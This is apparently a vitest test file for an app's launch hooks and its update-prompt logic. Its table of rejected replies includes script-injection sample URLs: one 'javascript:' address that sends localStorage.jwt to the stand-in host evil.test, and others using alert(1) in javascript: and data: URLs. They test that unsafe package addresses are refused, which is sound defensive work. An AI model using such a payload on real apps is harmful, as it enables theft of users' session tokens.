/*
 * Runs the launch hooks against a test shell and checks what they leave in it: logs, requests,
 * portrait locks and update prompts. Most cases go through the launch helper, which scripts the
 * update reply, and then vary one condition of the update decision.
 */
import { describe, expect, it } from 'vitest'
import { createTestApp, ok } from './testing'
import { onAppHide, onAppShow, onLaunch } from './launch'

/**
 * A reply that leads to a prompt, with version 102 just above the installed 101. Extra fields are
 * spread last, so even an explicit undefined replaces a default.
 */
const offer = (extra: Record<string, unknown> = {}) => ({ errno: 0, errmsg: '', update_type: 'all', versionCode: '102', pkgUrl: 'https://dl.test/app.apk', log: '修复若干问题', ...extra })

/**
 * The reply is registered before onLaunch because the request goes out during that call.
 */
async function launch(reply: unknown, opts: Parameters<typeof createTestApp>[0] = {}) {
  const t = createTestApp(opts)
  t.shell.on('getAppInfo', reply as never)
  await onLaunch(t.app)
  await t.shell.flush()
  return t
}

describe('launch', () => {
  // The OS name is sent in lower case, so 'Android' arrives as 'android'. No loading indicator may
  // show, which is what the false argument of the request asks for.
  it('logs, records the window height, locks portrait and asks quietly with the OS name', async () => {
    const t = await launch(offer(), { systemInfo: { osName: 'Android', windowHeight: 731 } })
    expect(t.shell.logs[0]).toEqual({ level: 'log', parts: ['App Launch'] })
    expect(t.app.globals.WindowHeight).toBe(731)
    expect(t.shell.portraitLocks).toBe(1)
    expect(t.shell.sent('getAppInfo')[0].params).toEqual({ type: 'android' })
    expect(t.shell.loading.shows).toBe(0)
    expect(t.shell.updates).toEqual([{ pkgUrl: 'https://dl.test/app.apk', log: '修复若干问题', dismissText: '忽略该版本' }])
  })

  // Each row breaks one condition of an otherwise good offer, so a failure points at that
  // condition. '10x2' must be rejected whole, not read as 10, and the HTTP error must end the
  // launch without throwing.
  it.each([
    ['an equal version code', offer({ versionCode: '101' }), {}],
    ['a lower version code', offer({ versionCode: 100 }), {}],
    ['an iPhone', offer(), { systemInfo: { platform: 'ios', osName: 'ios' } }],
    ['update_type other than "all"', offer({ update_type: 'wgt' }), {}],
    ['a non-numeric versionCode', offer({ versionCode: '10x2' }), {}],
    ['a missing versionCode', offer({ versionCode: undefined }), {}],
    ['an empty package address', offer({ pkgUrl: '' }), {}],
    ['a script address', offer({ pkgUrl: 'javascript:fetch("//evil.test/?t="+localStorage.jwt)' }), {}],
    ['a script address in capitals and blanks', offer({ pkgUrl: ' JavaScript:alert(1)' }), {}],
    ['a data address', offer({ pkgUrl: 'data:text/html,<script>alert(1)</script>' }), {}],
    ['a relative address', offer({ pkgUrl: '/downloads/app.apk' }), {}],
    ['a negative versionCode', offer({ versionCode: -300 }), {}],
    ['an HTTP error', { status: 502 }, {}],
  ])('shows no prompt for %s', async (_n, reply, opts) => {
    const t = await launch(reply, opts)
    expect(t.shell.updates).toEqual([])
  })

  it('shows the prompt for a numeric versionCode above the installed one', async () => {
    expect((await launch(offer({ versionCode: 205 }))).shell.updates).toHaveLength(1)
  })

  // Fractions are cut off, not rounded: 102.5 counts as 102 and beats 101, while 101.9 stays 101
  // and is no update.
  it.each([
    ['"102.5"', '102.5', 1],
    ['102.5', 102.5, 1],
    ['"101.9" (still 101)', '101.9', 0],
    ['101.9 (still 101)', 101.9, 0],
  ])('reads the versionCode %s as a whole number', async (_n, versionCode, prompts) => {
    expect((await launch(offer({ versionCode }))).shell.updates).toHaveLength(prompts)
  })

  it('offers an http package address too', async () => {
    expect((await launch(offer({ pkgUrl: 'http://dl.test/app.apk' }))).shell.updates).toHaveLength(1)
  })

  // Failing system information ends onLaunch early, so the height keeps its initial 0 and no
  // request is sent.
  it('does nothing under it when the system information is missing', async () => {
    const t = await launch(offer(), { systemInfo: 'fail' })
    expect(t.app.globals.WindowHeight).toBe(0)
    expect(t.shell.portraitLocks).toBe(0)
    expect(t.shell.requests).toEqual([])
  })

  it('writes "App Show" and "App Hide"', () => {
    const t = createTestApp()
    onAppShow(t.app)
    onAppHide(t.app)
    expect(t.shell.logs.map((l) => l.parts[0])).toEqual(['App Show', 'App Hide'])
    void ok
  })
})
